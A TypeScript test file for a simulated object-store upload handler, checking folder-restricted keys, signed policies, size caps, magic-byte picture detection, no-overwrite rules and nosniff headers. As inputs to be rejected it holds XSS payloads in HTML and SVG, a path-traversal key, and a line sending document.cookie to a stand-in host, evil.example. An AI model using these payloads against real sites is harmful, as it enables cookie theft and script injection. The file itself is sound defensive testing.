// The object store stand-in's form upload: only keys under the app's upload
// folders, only with the gateway's credentials, only pictures by their bytes,
// never over an object that exists, and what was stored (or put by a test) is
// served back with its picture type; a missing key is 404.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { createHmac } from 'node:crypto'
import { createModel } from '../gateway/model'
import { simConfig } from '../config'
import { credentialCheck, issueCredentials } from '../gateway/stsRegister'
import { startServices, type Services } from './server'
import { keyAllowed, MAX_OBJECT_BYTES, pictureType } from './upload'

/**
 * The server checks credentials against this same model that form() issues them from, so a
 * signature made here is one the register knows.
 */
const model = createModel(simConfig())
let services: Services
beforeAll(async () => {
  // Port 0 lets the system pick a free port, so requests are built from services.url. One server
  // lasts for the whole file, and what a test stores stays for the tests after it until the last
  // one clears the store.
  services = await startServices({ servicesPort: 0 }, { credentials: credentialCheck(model) })
})
afterAll(() => services.close())

/**
 * The full eight-byte PNG signature; pictureType compares all eight, so a shorter head would read
 * as no picture.
 */
const PNG = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]

/** `size` bytes (at least the head's) that begin with the given ones. */
function bytesOf(size: number, head: number[] | string = PNG): Uint8Array<ArrayBuffer> {
  const first = typeof head === 'string' ? Buffer.from(head, 'utf8') : head
  // A size below the head's length is raised to it: bytesOf(1) gives 8 bytes, not a cut signature.
  // Bytes after the head stay zero.
  const b = new Uint8Array(Math.max(size, first.length))
  b.set(first)
  return b
}

/**
 * Builds a form that passes each check by default, so a test changes one thing and knows what
 * caused the refusal. `file.bytes` wins over `size`, and each call issues credentials anew.
 */
function form(key: string, size = 10, policyOver: Record<string, unknown> = {}, file: { bytes?: Uint8Array<ArrayBuffer>; type?: string; name?: string } = {}) {
  const c = issueCredentials(model)
  // The overrides are spread last and replace whole top-level keys: passing `conditions` drops the
  // 0 to 100 byte range, while the expiry one hour ahead stays.
  const policy = Buffer.from(JSON.stringify({ expiration: new Date(Date.now() + 3600_000).toISOString(), conditions: [['content-length-range', 0, 100]], ...policyOver })).toString('base64')
  const f = new FormData()
  f.append('key', key)
  f.append('policy', policy)
  f.append('success_action_status', '200')
  f.append('OSSAccessKeyId', c.accessKeyId)
  // The HMAC covers the base64 text, not the JSON inside it, because the handler hands the policy
  // field to the register as it arrived.
  f.append('signature', createHmac('sha1', c.accessKeySecret).update(policy).digest('base64'))
  f.append('x-oss-security-token', c.securityToken)
  f.append('file', new Blob([file.bytes ?? bytesOf(size)], { type: file.type ?? 'image/png' }), file.name ?? 'a.png')
  return f
}
/**
 * No content-type is set by hand: fetch writes the multipart header with the boundary it chose,
 * and the handler can't split the form without it.
 */
const post = (f: FormData) => fetch(services.url + '/', { method: 'POST', body: f })

describe('object store upload', () => {
  // The ".." key consists of allowed characters and has the right prefix, so only the segment
  // check stops it. The leading slash fails the same way, as an empty first segment.
  it.each([
    ['public/car/000000/2024/05/08/x.png', true],
    ['public/velocade-app/userAvatar/1715160000000.png', true],
    ['public/velocade-app/userAvatar/me.html', false],
    ['public/velocade-app/userAvatar/1715160000000.svg', false],
    ['public/car/999999/2024/05/08/x.png', false],
    ['public/car/000000/../../velocade-app/img/avatar.png', false],
    ['public/velocade-app/img/avatar.png', false],
    ['/public/car/000000/x.png', false],
    ['public/car/000000/a b.png', false],
  ])('key %s allowed: %s', (key, allowed) => {
    expect(keyAllowed(key, '000000')).toBe(allowed)
  })

  it('stores a signed upload and serves it; refuses one outside the policy or the folders', async () => {
    expect((await post(form('public/car/000000/2024/05/08/ok.png'))).status).toBe(200)
    const back = await fetch(services.url + '/public/car/000000/2024/05/08/ok.png')
    expect(back.status).toBe(200)
    expect(back.headers.get('content-type')).toBe('image/png')
    expect((await back.arrayBuffer()).byteLength).toBe(10)
    expect((await post(form('public/velocade-app/img/avatar.png'))).status).toBe(403)
    // 101 bytes is one over the policy's upper limit of 100.
    expect((await post(form('public/car/000000/big.png', 101))).status).toBe(403)
    // The size of 1 becomes 8 bytes and lies within the range, so the expiry alone causes this
    // refusal.
    expect((await post(form('public/car/000000/old.png', 1, { expiration: new Date(Date.now() - 1).toISOString() }))).status).toBe(403)
    const list = await (await fetch(services.url + '/__sim/oss/objects')).json()
    // The exact list shows that the three refused posts left nothing behind. It also requires that
    // no earlier test has stored an object.
    expect(list).toEqual([{ key: 'public/car/000000/2024/05/08/ok.png', type: 'image/png', size: 10 }])
  })

  // The two uploads differ in length, 12 and 20 bytes, so the size served at the end tells which
  // one was kept.
  it('refuses to replace an object that exists, an upload or a fixed file, and keeps the first', async () => {
    const key = 'public/car/000000/2024/05/08/once.png'
    expect((await post(form(key, 12))).status).toBe(200)
    const again = await post(form(key, 20))
    expect(again.status).toBe(409)
    expect(await again.text()).toContain('<Code>FileAlreadyExists</Code>')
    expect((await (await fetch(services.url + '/' + key)).arrayBuffer()).byteLength).toBe(12)
    // a test fixture at an upload key counts as an object too
    await fetch(services.url + '/__sim/oss/objects', { method: 'POST', body: JSON.stringify({ key: 'public/car/000000/fixture.txt', text: 'x' }) })
    // Keys under the tenant's folder may have any extension and the body is a valid PNG, so this
    // post gets as far as the existence check; an earlier refusal would give 403.
    expect((await post(form('public/car/000000/fixture.txt'))).status).toBe(409)
  })

  const GIF = [...Buffer.from('GIF89a')]
  // The four zeros fill the RIFF size field, which pictureType skips: it looks at bytes 0 to 3 and
  // 8 to 11.
  const WEBP = [...Buffer.from('RIFF'), 0, 0, 0, 0, ...Buffer.from('WEBP')]
  // The brand is read at offset 8, after four bytes that aren't examined and the "ftyp" mark.
  const HEIC = [0, 0, 0, 0x18, ...Buffer.from('ftypheic')]
  it.each([
    ['JPEG', [0xff, 0xd8, 0xff, 0xe0], 'image/jpeg'],
    ['PNG', PNG, 'image/png'],
    ['GIF', GIF, 'image/gif'],
    ['WebP', WEBP, 'image/webp'],
    ['HEIC', HEIC, 'image/heic'],
    ['HTML', '<!doctype html><script>alert(1)</script>', null],
    ['SVG', '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>', null],
    ['a script', 'alert(document.cookie)', null],
    ['HTML behind a space', ' <html>', null],
    ['an empty file', [], null],
  ])('%s reads as %s', (_n, head, type) => {
    // Size 0 leaves just the head, so GIF (6 bytes), PNG (8), WebP and HEIC (12) are tested at
    // exactly the shortest length accepted.
    expect(pictureType(bytesOf(0, head as number[] | string))).toBe(type)
  })

  it.each([
    ['an HTML page sent as a PNG', '<html><body onload="alert(1)">', 'image/png', 'x.png'],
    ['an SVG with a script', '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>', 'image/svg+xml', 'x.svg'],
    ['a script', 'fetch("//evil.example/?" + document.cookie)', 'text/javascript', 'x.js'],
  ])('refuses %s and stores nothing', async (_n, text, type, name) => {
    const key = `public/car/000000/2024/05/08/${name}`
    // Key, size, policy and signature are all valid here, so the request reaches the check of the
    // bytes.
    const res = await post(form(key, 0, {}, { bytes: new Uint8Array(Buffer.from(text)), type, name }))
    expect(res.status).toBe(403)
    // Several refusals share status 403; the code proves that it was the content that was turned
    // down.
    expect(await res.text()).toContain('<Code>InvalidObjectType</Code>')
    expect((await fetch(services.url + '/' + key)).status).toBe(404)
  })

  it('serves an upload with the type its bytes show, not the form\'s, and tells the browser not to sniff', async () => {
    const key = 'public/car/000000/2024/05/08/photo.png'
    // The key says PNG, the form says HTML and the bytes say JPEG; the bytes decide.
    expect((await post(form(key, 0, {}, { bytes: bytesOf(30, [0xff, 0xd8, 0xff, 0xe1]), type: 'text/html' }))).status).toBe(200)
    const back = await fetch(services.url + '/' + key)
    expect([back.headers.get('content-type'), back.headers.get('x-content-type-options')]).toEqual(['image/jpeg', 'nosniff'])
  })

  it('keeps its 10 MiB cap when the policy names no size range, or a larger one', async () => {
    // An empty list is still readable, so sizeRange returns its starting range of 0 to
    // MAX_OBJECT_BYTES.
    const noRange = { conditions: [] }
    // The range is narrowed by the smaller upper limit, so a hundred times the cap still ends at
    // the cap.
    const wide = { conditions: [['content-length-range', 0, 100 * MAX_OBJECT_BYTES]] }
    expect((await post(form('public/car/000000/cap/at.png', MAX_OBJECT_BYTES, noRange))).status).toBe(200)
    // One byte over still fits the 64 KiB allowed for the rest of the form. The body is therefore
    // read whole and the size check answers 403.
    expect((await post(form('public/car/000000/cap/over.png', MAX_OBJECT_BYTES + 1, noRange))).status).toBe(403)
    expect((await post(form('public/car/000000/cap/wide.png', MAX_OBJECT_BYTES + 1, wide))).status).toBe(403)
    // a body far past the cap is refused without keeping it
    expect((await post(form('public/car/000000/cap/huge.png', MAX_OBJECT_BYTES + 256 * 1024, noRange))).status).toBe(400)
    const keys = ((await (await fetch(services.url + '/__sim/oss/objects')).json()) as { key: string }[]).map((o) => o.key)
    // Filtered by folder because objects from earlier tests are still in the store.
    expect(keys.filter((k) => k.startsWith('public/car/000000/cap/'))).toEqual(['public/car/000000/cap/at.png'])
  })

  it('a missing key answers 404; test fixtures put, hide and clear objects', async () => {
    const ctl = (b: object) => fetch(services.url + '/__sim/oss/objects', { method: 'POST', body: JSON.stringify(b) })
    const key = 'public/velocade-app/file/userAgreement.js'
    expect((await fetch(services.url + '/nothing/here.js')).status).toBe(404)
    expect((await fetch(services.url + '/' + key)).status).toBe(200)
    await ctl({ key, gone: true })
    const gone = await fetch(services.url + '/' + key)
    expect([gone.status, gone.headers.get('access-control-allow-origin')]).toEqual([404, '*'])
    // Putting text at a hidden key makes it answer again, and the fixture takes the place of the
    // fixed file.
    await ctl({ key, text: '"### T\n\nB"' })
    expect(await (await fetch(services.url + '/' + key)).text()).toBe('"### T\n\nB"')
    // Clearing drops fixtures and uploads alike, so the fixed file shows through again; the list
    // below is empty because it doesn't count fixed files.
    await ctl({ clear: true })
    expect((await (await fetch(services.url + '/' + key)).text()).startsWith('"### 澜程云途用户协议')).toBe(true)
    expect(await (await fetch(services.url + '/__sim/oss/objects')).json()).toEqual([])
  })
})
